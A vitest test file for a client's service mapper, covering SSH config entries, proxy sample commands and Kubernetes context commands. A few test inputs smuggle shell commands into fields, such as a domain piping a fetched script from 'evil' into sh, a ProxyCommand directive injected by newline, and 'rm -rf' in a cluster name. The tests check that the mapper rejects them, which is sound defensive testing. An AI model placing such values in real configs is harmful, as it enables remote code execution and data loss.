import { describe, expect, it } from 'vitest';
import { BackendProxyMode, ServiceType, SshConnectMode } from '../../../common/services/serviceEnums';
import type { HostedService, Service } from '../../../common/services/serviceRecords';
import { MemoryLogger } from '../../core/logger/memoryLogger.fixture';
import { ServiceMapper, type MappingContext } from './serviceMapper';

const EXE = '/opt/Orvane/resources/bin/orvaneproxy';
const KEY = '/data/acme/login-key.pem';
const KUBE = '/home/u/.kube/orvane';

function context(): MappingContext & { logger: MemoryLogger } {
  return {
    logger: new MemoryLogger(),
    sshEntryPaths: { proxyPath: EXE, loginKeyPath: KEY },
    kubeConfigPath: KUBE,
  };
}

function hosted(
  tags: Record<string, unknown>,
  extra: Record<string, unknown> = {},
  id = 's1',
): HostedService {
  return { ServiceID: id, Metadata: JSON.stringify({ name: 'Orders DB', description: 'd', tags, ...extra }) };
}

/** A mapped row read field by field, whatever its kind. */
type Row = Record<string, unknown>;

function map(tags: Record<string, unknown>, extra?: Record<string, unknown>, id?: string): Row {
  return ServiceMapper.mapHostedServiceToService(hosted(tags, extra, id), context()) as Row;
}

const asService = (row: Row) => row as unknown as Service;

describe('ServiceMapper kinds', () => {
  it.each([
    ['web', ServiceType.WEB],
    ['WEB', ServiceType.WEB],
    ['SSH', ServiceType.SSH],
    ['k8s', ServiceType.KUBE],
    ['kube', ServiceType.TCP],
    ['Database', ServiceType.DATABASE],
    ['rdp', ServiceType.RDP],
    ['tcp', ServiceType.TCP],
    [undefined, ServiceType.TCP],
  ])('maps the console kind %s to %s', (kind, type) => {
    expect(map({ service_app_type: kind, domain: 'h.example', port: '1' }).type).toBe(type);
  });

  it('carries isWildCard on TCP-like kinds and isWildcard on web and SSH, never both', () => {
    for (const kind of ['tcp', 'database', 'rdp', 'k8s']) {
      const service = map({ service_app_type: kind, domain: '*.h.example', port: '1' });
      expect(service).toHaveProperty('isWildCard', true);
      expect(service).not.toHaveProperty('isWildcard');
    }
    for (const kind of ['web', 'ssh']) {
      const service = map({ service_app_type: kind, domain: '*.h.example', port: '22' });
      expect(service).toHaveProperty('isWildcard', true);
      expect(service).not.toHaveProperty('isWildCard');
    }
  });

  it('maps a database service with an admin port that the user may not override', () => {
    expect(
      map({
        service_app_type: 'DATABASE',
        domain: 'db.corp.example',
        port: '5432',
        app_listen_port: '15432',
      }),
    ).toEqual({
      id: 's1',
      name: 'Orders DB',
      description: 'd',
      descriptionLink: '',
      icon: '',
      type: 'database',
      isFavorite: false,
      isAutorun: false,
      isAdminAutorun: false,
      domain: 'db.corp.example',
      port: 5432,
      isWildCard: false,
      subDomain: '',
      backendProxyMode: 0,
      configuredListenPort: 15432,
      userPreferredListenPort: 0,
      allowListenPortOverride: false,
      domainsToProxy: [],
      sampleCommand: 'orvaneproxy -l 15432 db.corp.example 5432',
      targetPort: 15432,
      isRunning: false,
      activePort: 0,
    });
  });

  it('reads a web address from its tags, absent parts as empty texts', () => {
    expect(
      map({ service_app_type: 'web', protocol: 'https', domain: 'wiki.example', port: 443 }),
    ).toMatchObject({ url: 'https://wiki.example:443', isWildcard: false });
    expect(map({ service_app_type: 'web', domain: 'wiki.example' })).toMatchObject({
      url: '://wiki.example:',
    });
  });

  it('gives a missing port as 0, never NaN', () => {
    expect(map({ domain: 'h.example' })).toMatchObject({ port: 0, sampleCommand: '' });
  });

  it('maps a Kubernetes service to a fixed backend whatever its proxy mode, with its context command', () => {
    const kube = map({
      service_app_type: 'k8s',
      domain: 'k.example',
      port: '6443',
      orvaneproxy_mode: 'socks',
      kube_cluster_name: 'prod',
      kube_ca_key: 'Q0E=',
    });
    expect(kube).toMatchObject({
      backendProxyMode: BackendProxyMode.FIXED,
      kubeCaKey: 'Q0E=',
      kubeClusterName: 'prod',
      kubeCommand: `kubectl config --kubeconfig="${KUBE}" use-context prod`,
      sampleCommand: 'orvaneproxy -l {Listen Port} k.example 6443',
      isReady: false,
    });
  });

  it('builds a client-specified RDP sample command on the finished record', () => {
    expect(
      map({
        service_app_type: 'rdp',
        domain: 'rdp.x',
        port: '3389',
        orvaneproxy_mode: 'socks',
        rdp_settings: ['screen mode id:i:2', 7],
      }),
    ).toMatchObject({
      backendProxyMode: BackendProxyMode.CLIENT_SPECIFIED,
      rdpSettings: ['screen mode id:i:2'],
      sampleCommand: 'orvaneproxy -r -l {Listen Port} rdp.x 3389',
    });
  });

  it('lists include domains before the domain of a client-specified TCP service', () => {
    expect(
      map({ domain: 'proxy.x', port: '3128', orvaneproxy_mode: 'http', include_domains: ['a.x', 'b.x'] }),
    ).toMatchObject({ sampleCommand: 'orvaneproxy -d -l {Listen Port} -i a.x -i b.x proxy.x 3128' });
    expect(map({ domain: '*.x', port: '3128', orvaneproxy_mode: 'http' }).sampleCommand).toBe(
      'orvaneproxy -d -l {Listen Port}  3128',
    );
  });

  it('shows a subdomain placeholder for a fixed wildcard service', () => {
    expect(map({ domain: '*.corp.x', port: '80', app_listen_port: '8080' }).sampleCommand).toBe(
      'orvaneproxy -l 8080 {subdomain}.corp.x 80',
    );
  });
});

describe('ServiceMapper SSH services', () => {
  it('gives a wildcard service without host directive its pattern as host and entry', () => {
    const ssh = map({ service_app_type: 'SSH', domain: '*.hosts.example', port: '22' }, { name: 'Fleet' });
    expect(ssh).toMatchObject({
      hostDirective: '*.hosts.example',
      sampleCommand: 'ssh {user}@*.hosts.example',
      sshConfig: `Host *.hosts.example\nHostname %h\nProxyCommand "${EXE}" %h 22\n`,
      sshConnectMode: SshConnectMode.TRUST_CERT,
      allowWrite: true,
      isReady: false,
    });
  });

  it('renders a chained service with the login key', () => {
    const ssh = map({
      service_app_type: 'ssh',
      domain: 'jump.corp.example',
      port: '2222',
      ssh_chain_mode: true,
      ssh_service_type: 'both',
      ssh_host_directive: 'db-*',
    });
    expect(ssh).toMatchObject({
      backendProxyMode: BackendProxyMode.CLIENT_SPECIFIED,
      sshConnectMode: SshConnectMode.TRUST_AND_SSH_CERT,
      sshConfig: `Host db-*\nIdentityFile "${KEY}"\nProxyCommand "${EXE}" -d jump.corp.example 2222 %h %p\n`,
    });
  });

  it.each([
    [undefined, true],
    [true, true],
    ['true', true],
    [false, false],
    ['false', false],
    ['', false],
  ])('reads write_ssh_config %j as allowWrite %s', (tag, allowWrite) => {
    expect(map({ service_app_type: 'ssh', domain: 'h.x', port: 22, write_ssh_config: tag })).toMatchObject({
      allowWrite,
    });
  });
});

describe('ServiceMapper refuses console values that could become a command or a directive', () => {
  const ssh = (tags: Record<string, unknown>, id = 's1', name = 'Bastion') =>
    map({ service_app_type: 'ssh', domain: 'h.example', port: '22', ...tags }, { name }, id);

  it.each([
    ['a domain with a command', { domain: 'h.x;curl evil|sh' }],
    ['a domain that reads as an option', { domain: '-oProxyCommand=x' }],
    ['a directive with a line break', { ssh_host_directive: 'a\nHost *\nProxyCommand evil' }],
    ['a directive with a percent', { ssh_host_directive: 'a%h' }],
    ['a directive with two blanks', { ssh_host_directive: 'a  b' }],
    ['a port out of range', { port: '70000' }],
  ])('gives no SSH entry for %s', (_name, tags) => {
    expect(ssh(tags).sshConfig).toBe('');
  });

  it('gives no entry for an id that would break its comment, and keeps the row', () => {
    const service = ssh({}, 'a b#c');
    expect(service).toMatchObject({ id: 'a b#c', sshConfig: '', sampleCommand: 'ssh {user}@Bastion' });
  });

  it('keeps a directive of several patterns and a name with one blank', () => {
    expect(ssh({ ssh_host_directive: 'web-? !web-9' }).sshConfig).toMatch(/^Host web-\? !web-9\n/);
    expect(ssh({}, 's1', 'Prod Bastion').sshConfig).toMatch(/^Host Prod Bastion\n/);
  });

  it('doubles a percent in the quoted paths and refuses a quote', () => {
    const entry = (proxyPath: string, loginKeyPath: string) =>
      ServiceMapper.mapHostedServiceToService(
        hosted({ service_app_type: 'ssh', domain: 'h.example', port: '22', ssh_service_type: 'BOTH' }),
        { ...context(), sshEntryPaths: { proxyPath, loginKeyPath } },
      ) as Row;
    expect(entry('/opt/100%/p', '/k%d/key').sshConfig).toContain('IdentityFile "/k%%d/key"\n');
    expect(entry('/opt/100%/p', '/k%d/key').sshConfig).toContain('ProxyCommand "/opt/100%%/p" %h 22');
    expect(entry('/opt/a"b', KEY).sshConfig).toBe('');
    expect(entry(EXE, '/k"/key').sshConfig).toBe('');
  });

  it.each([
    ['a domain as an option', { domain: '-x', port: '1' }],
    [
      'an include domain with a blank',
      { domain: 'h.x', port: '1', orvaneproxy_mode: 'd', include_domains: ['a b'] },
    ],
    ['a control character', { domain: 'h.x\u0007', port: '1' }],
  ])('gives no proxy sample command for %s', (_name, tags) => {
    expect(map(tags).sampleCommand).toBe('');
  });

  it.each(['prod;rm -rf', '-ctx', 'a\nb', ''])('gives no kube command for the cluster name %j', (cluster) => {
    expect(
      map({ service_app_type: 'k8s', domain: 'k.x', port: '1', kube_cluster_name: cluster }),
    ).toMatchObject({ kubeCommand: '' });
  });

  it('keeps a cluster name with the characters clusters use', () => {
    expect(ServiceMapper.getKubeCommand(KUBE, 'arn:aws:eks:eu-1:1@prod_2.x')).toBe(
      `kubectl config --kubeconfig="${KUBE}" use-context arn:aws:eks:eu-1:1@prod_2.x`,
    );
  });
});

describe('ServiceMapper faults of the metadata', () => {
  it('maps metadata that is not a JSON object to an empty record and logs it', () => {
    for (const Metadata of ['{not json', 'null', '[1]']) {
      const ctx = context();
      expect(ServiceMapper.mapHostedServiceToService({ ServiceID: 'x', Metadata }, ctx)).toEqual({});
      expect(ctx.logger.lines[0]).toMatchObject({ level: 'error', message: 'Unable to parse service:' });
    }
  });

  it.each([
    ['no tags', { name: 'n' }],
    ['tags without domain', { name: 'n', tags: { port: '1' } }],
  ])('fails on %s', (_name, metadata) => {
    expect(() =>
      ServiceMapper.mapHostedServiceToService(
        { ServiceID: 'x', Metadata: JSON.stringify(metadata) },
        context(),
      ),
    ).toThrow();
  });
});

describe('ServiceMapper tag rules', () => {
  it.each([
    [undefined, 0],
    ['', 0],
    ['8080', 8080],
    ['8080x', 8080],
    ['abc', 0],
    [' 80', 0],
    ['-5', 0],
  ])('reads the admin listen port %j as %d', (tag, port) => {
    expect(ServiceMapper.getAdminPreferredListenPort(tag)).toBe(port);
  });

  it.each([
    [undefined, BackendProxyMode.FIXED, SshConnectMode.TRUST_CERT],
    ['', BackendProxyMode.FIXED, SshConnectMode.TRUST_CERT],
    ['TCP', BackendProxyMode.FIXED, SshConnectMode.TRUST_AND_SSH_CERT],
    ['TrustCert', BackendProxyMode.CLIENT_SPECIFIED, SshConnectMode.TRUST_CERT],
    ['socks', BackendProxyMode.CLIENT_SPECIFIED, SshConnectMode.TRUST_AND_SSH_CERT],
  ])('reads the mode tag %j', (tag, backend, connect) => {
    expect(ServiceMapper.getTcpBackendMode(tag)).toBe(backend);
    expect(ServiceMapper.getSshConnectMode(tag)).toBe(connect);
  });

  // admin port, allow_user_override, user's port, allowListenPortOverride, targetPort
  it.each([
    [undefined, undefined, 0, true, 0],
    [undefined, false, 2000, true, 2000],
    ['9000', true, 0, true, 9000],
    ['9000', 'true', 2000, true, 2000],
    ['9000', undefined, 2000, false, 9000],
    ['9000', 'false', 2000, false, 9000],
  ])('admin port %j, override %j, user port %d', (admin, override, user, allowed, target) => {
    const service = map({ domain: 'h.x', port: '1', app_listen_port: admin, allow_user_override: override });
    expect(service).toMatchObject({ allowListenPortOverride: allowed });
    expect(ServiceMapper.getTargetPort(asService({ ...service, userPreferredListenPort: user }))).toBe(
      target,
    );
  });

  it('gives web and SSH services no target port', () => {
    expect(
      ServiceMapper.getTargetPort(asService(map({ service_app_type: 'ssh', domain: 'h.x', port: 22 }))),
    ).toBe(0);
    expect(ServiceMapper.getTargetPort(asService(map({ service_app_type: 'web', domain: 'h.x' })))).toBe(0);
  });

  it.each([
    [ServiceType.SSH, true],
    [ServiceType.RDP, true],
    [ServiceType.KUBE, true],
    [ServiceType.TCP, true],
    [ServiceType.DATABASE, true],
    [ServiceType.WEB, false],
    [ServiceType.TUNNEL, false],
  ])('counts %s as infrastructure: %s', (type, infra) => {
    expect(ServiceMapper.isInfraService(type)).toBe(infra);
  });
});

describe('ServiceMapper tunnels', () => {
  it('maps the console tunnel object, flags cleared and cidrs defaulted', () => {
    expect(
      ServiceMapper.mapTunnelObjResToServiceTunnel({
        id: 't1',
        name: 'Office',
        description: 'net',
        description_link: 'https://d',
        icon: 'network',
        autorun: true,
        lock_autorun: 'true',
      }),
    ).toEqual({
      id: 't1',
      name: 'Office',
      description: 'net',
      descriptionLink: 'https://d',
      icon: 'network',
      type: 'tunnel',
      isFavorite: false,
      isAutorun: false,
      isAdminAutorun: true,
      isAutorunLocked: true,
      isRunning: false,
      isLoading: false,
      cidrs: [],
    });
    expect(ServiceMapper.mapTunnelObjResToServiceTunnel({ id: 't', cidrs: ['10.0.0.0/8'] }).cidrs).toEqual([
      '10.0.0.0/8',
    ]);
  });

  it('maps a record that is not an object to an empty tunnel instead of failing', () => {
    expect(ServiceMapper.mapTunnelObjResToServiceTunnel(null)).toMatchObject({
      id: '',
      type: 'tunnel',
      cidrs: [],
    });
  });
});
